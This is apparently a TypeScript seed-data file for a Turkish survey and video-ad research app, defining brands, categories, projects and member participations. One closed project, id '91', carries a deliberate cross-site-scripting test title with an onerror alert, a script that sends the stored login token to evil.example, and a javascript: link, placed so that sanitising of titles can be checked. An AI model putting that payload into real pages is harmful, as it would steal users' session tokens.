/** Research projects (surveys and video ads), their brands and categories, and which member each project is put to. */
import { mediaUrl, type LookupRecord, type SeedClock, type StoredFile } from './shared';

export type ProjectRecord = {
  id: string;
  title: string;
  plim: number;
  description: string;
  status: 'OPEN' | 'CLOSED';
  is_adq: boolean;
  category_id: string;
  brand_id: string;
  adq: { id: string; files: StoredFile[] } | null;
  files: StoredFile[];
  question_group: { id: string; questions: unknown };
};

export type ProjectUserRecord = {
  id: string;
  user_id: string;
  project_id: string;
  status: 'UNANSWERED' | 'ANSWERED' | 'ACCEPTED' | 'REJECTED';
  reject_message: string | null;
  adq: string | null;
  answers: unknown;
};

export type ResearchSeed = {
  brands: { id: string; name: string; logo: string }[];
  categories: LookupRecord[];
  projects: ProjectRecord[];
  projectUsers: ProjectUserRecord[];
};

export function researchSeed({ file }: SeedClock): ResearchSeed {
  const brands = [
    { id: '1', name: 'Lezzet Gıda', logo: mediaUrl('brand-1.png') },
    { id: '2', name: 'Mavi Telekom', logo: mediaUrl('brand-2.png') },
    { id: '3', name: 'Yıldız Kozmetik', logo: mediaUrl('brand-3.png') },
  ];
  const categories: LookupRecord[] = [
    { id: '1', name: 'Gıda' },
    { id: '2', name: 'Teknoloji' },
    { id: '3', name: 'Kişisel Bakım' },
  ];

  const surveyQuestions = (topic: string) => [
    { id: 'q1', type: 'single', title: `${topic} ürünlerini ne sıklıkla satın alıyorsunuz?`, options: ['Her gün', 'Haftada bir', 'Ayda bir', 'Daha seyrek'] },
    { id: 'q2', type: 'text', title: `${topic} hakkında eklemek istedikleriniz nelerdir?` },
  ];
  // A film's embed names the film by a nine-digit id; the dashboard's film page plays it by that id.
  const videoFrame = (film: string) => `<iframe src="/player/video/${film}?autoplay=1" width="100%" height="240" frameborder="0" allowfullscreen></iframe>`;

  const projects: ProjectRecord[] = [
    {
      id: '1', title: 'Kahvaltı Alışkanlıkları Anketi', plim: 150, description: '<p>Kahvaltı alışkanlıklarınızı merak ediyoruz. Anket yaklaşık <b>5 dakika</b> sürer.</p>',
      status: 'OPEN', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [file('f1', 'project-1.png')],
      question_group: { id: '1', questions: surveyQuestions('Kahvaltılık') },
    },
    {
      id: '2', title: 'Mobil Hat Memnuniyeti', plim: 200, description: '<p>Mobil hat deneyiminizi değerlendirin.</p>',
      status: 'OPEN', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
      question_group: { id: '2', questions: surveyQuestions('Mobil hat') },
    },
    {
      id: '3', title: 'Cilt Bakımı Tercihleri', plim: 120, description: '<p>Cilt bakımı rutininiz hakkında kısa bir anket.</p>',
      status: 'OPEN', is_adq: false, category_id: '3', brand_id: '3', adq: null, files: [file('f3', 'project-3.png')],
      question_group: { id: '3', questions: surveyQuestions('Cilt bakım') },
    },
    {
      id: '4', title: 'Atıştırmalık Ambalaj Testi', plim: 100, description: '<p>Yeni ambalaj tasarımlarını değerlendirdiniz.</p>',
      status: 'CLOSED', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [],
      question_group: { id: '4', questions: surveyQuestions('Atıştırmalık') },
    },
    {
      id: '5', title: 'Fiber İnternet Anketi', plim: 180, description: '<p>Ev interneti kullanımınız.</p>',
      status: 'CLOSED', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
      question_group: { id: '5', questions: surveyQuestions('İnternet') },
    },
    {
      id: '6', title: 'Parfüm Koku Testi', plim: 90, description: '<p>Koku tercihleriniz.</p>',
      status: 'CLOSED', is_adq: false, category_id: '3', brand_id: '3', adq: null, files: [],
      question_group: { id: '6', questions: surveyQuestions('Parfüm') },
    },
    {
      id: '7', title: 'Yaz Kampanyası Reklam Filmi', plim: 60, description: '<p>Reklam filmini izleyin ve soruları yanıtlayın.</p>',
      status: 'OPEN', is_adq: true, category_id: '2', brand_id: '2', adq: { id: '7', files: [file('a7', 'video-7.png')] }, files: [],
      question_group: { id: '7', questions: surveyQuestions('Reklam filmi') },
    },
    {
      id: '8', title: 'Yeni Ürün Tanıtım Videosu', plim: 50, description: '<p>Tanıtım videosu hakkındaki görüşleriniz.</p>',
      status: 'OPEN', is_adq: true, category_id: '1', brand_id: '1', adq: { id: '8', files: [file('a8', 'video-8.png')] }, files: [],
      question_group: { id: '8', questions: surveyQuestions('Tanıtım videosu') },
    },
    {
      id: '9', title: 'Kış Koleksiyonu Reklamı', plim: 40, description: '<p>Reklamı izlediniz.</p>',
      status: 'CLOSED', is_adq: true, category_id: '3', brand_id: '3', adq: { id: '9', files: [file('a9', 'video-9.png')] }, files: [],
      question_group: { id: '9', questions: surveyQuestions('Koleksiyon') },
    },
    // Closed projects that only the wallet's statement names: a title with harmless markup, and one
    // with markup that must never run (a script, an untrusted picture, a script link).
    {
      id: '90', title: '<b>Kış</b> Alışkanlıkları <i>Anketi</i>', plim: 70, description: '<p>Anket sona erdi.</p>',
      status: 'CLOSED', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [],
      question_group: { id: '90', questions: surveyQuestions('Kış') },
    },
    {
      id: '91',
      title: '<img src="https://evil.example/p.png" onerror="alert(1)"><script>fetch(\'https://evil.example/\'+localStorage.getItem(\'token\'))</script><a href="javascript:alert(1)">Bonus</a> Anketi',
      plim: 30, description: '<p>Anket sona erdi.</p>',
      status: 'CLOSED', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
      question_group: { id: '91', questions: surveyQuestions('Bonus') },
    },
    {
      id: '10', title: 'Hazır Kahve Tadım Anketi', plim: 130,
      description: '<p>Yeni hazır kahve çeşitlerimizi denediniz mi?</p><ul><li>Tadım notlarınız</li><li>Ambalaj tercihiniz</li></ul><p>Ayrıntılar için <a href="https://pondrix.test/kahve">tanıtım sayfamıza</a> bakabilirsiniz.</p>',
      status: 'OPEN', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [file('f10', 'project-1.png')],
      question_group: { id: '10', questions: surveyQuestions('Hazır kahve') },
    },
    {
      id: '11', title: 'Şampuan Kullanım Anketi', plim: 110, description: '<p>Saç bakımı alışkanlıklarınızı öğrenmek istiyoruz.</p>',
      status: 'OPEN', is_adq: false, category_id: '3', brand_id: '3', adq: null, files: [file('f11', 'project-3.png')],
      question_group: { id: '11', questions: surveyQuestions('Şampuan') },
    },
    {
      id: '12', title: 'Akıllı Saat Beklentileri', plim: 170, description: '<p>Bir akıllı saatten neler beklersiniz?</p>',
      status: 'OPEN', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
      question_group: { id: '12', questions: surveyQuestions('Akıllı saat') },
    },
    {
      id: '13', title: 'Dondurma Tat Testi', plim: 80, description: '<p>Yaz dondurmaları.</p>',
      status: 'CLOSED', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [],
      question_group: { id: '13', questions: surveyQuestions('Dondurma') },
    },
    {
      id: '14', title: 'Kablosuz Kulaklık Deneyimi', plim: 95, description: '<p>Kulaklık kullanımınız.</p>',
      status: 'CLOSED', is_adq: false, category_id: '2', brand_id: '2', adq: null, files: [],
      question_group: { id: '14', questions: surveyQuestions('Kulaklık') },
    },
    {
      id: '15', title: 'Kahvaltılık Gevrek Anketi', plim: 90, description: '<p>Sabah gevreği tercihleriniz neler?</p>',
      status: 'OPEN', is_adq: false, category_id: '1', brand_id: '1', adq: null, files: [file('f15', 'project-1.png')],
      question_group: { id: '15', questions: surveyQuestions('Gevrek') },
    },
    {
      id: '16', title: 'Şampuan Reklam Filmi', plim: 70, description: '<p>Kısa reklam filmimizi izleyip <b>üç</b> sorumuzu yanıtlayın.</p>',
      status: 'OPEN', is_adq: true, category_id: '3', brand_id: '3', adq: { id: '16', files: [file('a16', 'video-9.png')] }, files: [],
      question_group: { id: '16', questions: surveyQuestions('Şampuan reklamı') },
    },
    {
      id: '17', title: 'Kahvaltı Reklamı', plim: 45, description: '<p>Reklam filmi henüz yüklenmedi.</p>',
      status: 'OPEN', is_adq: true, category_id: '1', brand_id: '1', adq: { id: '17', files: [] }, files: [],
      question_group: { id: '17', questions: surveyQuestions('Kahvaltı reklamı') },
    },
  ];

  const pu = (id: string, user_id: string, project_id: string, status: ProjectUserRecord['status'], reject_message: string | null = null): ProjectUserRecord => {
    const project = projects.find((p) => p.id === project_id)!;
    return { id, user_id, project_id, status, reject_message, adq: project.is_adq ? videoFrame(`9${project_id.padStart(8, '0')}`) : null, answers: null };
  };
  // The demo member's six open surveys reach the app newest first, in the categories Gıda, Teknoloji,
  // Gıda, Kişisel Bakım, Teknoloji, Gıda; projects 2 and 12 have no picture. Member 4 has only answered
  // projects; member 5 has none at all.
  const projectUsers: ProjectUserRecord[] = [
    pu('1001', '1', '1', 'UNANSWERED'),
    pu('1002', '1', '2', 'UNANSWERED'),
    pu('1010', '1', '11', 'UNANSWERED'),
    pu('1011', '1', '10', 'UNANSWERED'),
    pu('1012', '1', '12', 'UNANSWERED'),
    pu('1013', '1', '15', 'UNANSWERED'),
    pu('1003', '1', '3', 'ANSWERED'),
    pu('1004', '1', '4', 'ACCEPTED'),
    pu('1005', '1', '5', 'REJECTED', 'Yanıtlarınız tutarlılık kontrolünden geçemedi.'),
    pu('1006', '1', '6', 'UNANSWERED'), // missed: the project closed before an answer came
    pu('1007', '1', '7', 'UNANSWERED'),
    pu('1008', '1', '8', 'ACCEPTED'),
    pu('1009', '1', '9', 'UNANSWERED'),
    pu('1014', '1', '13', 'REJECTED', ''),
    pu('1015', '1', '14', 'REJECTED', null),
    // Open films in two categories, newest last; the last one's participation carries no film.
    pu('1016', '1', '16', 'UNANSWERED'),
    { ...pu('1017', '1', '17', 'UNANSWERED'), adq: null },
    pu('2001', '2', '1', 'UNANSWERED'),
    pu('4001', '4', '1', 'ANSWERED'),
  ];

  return { brands, categories, projects, projectUsers };
}
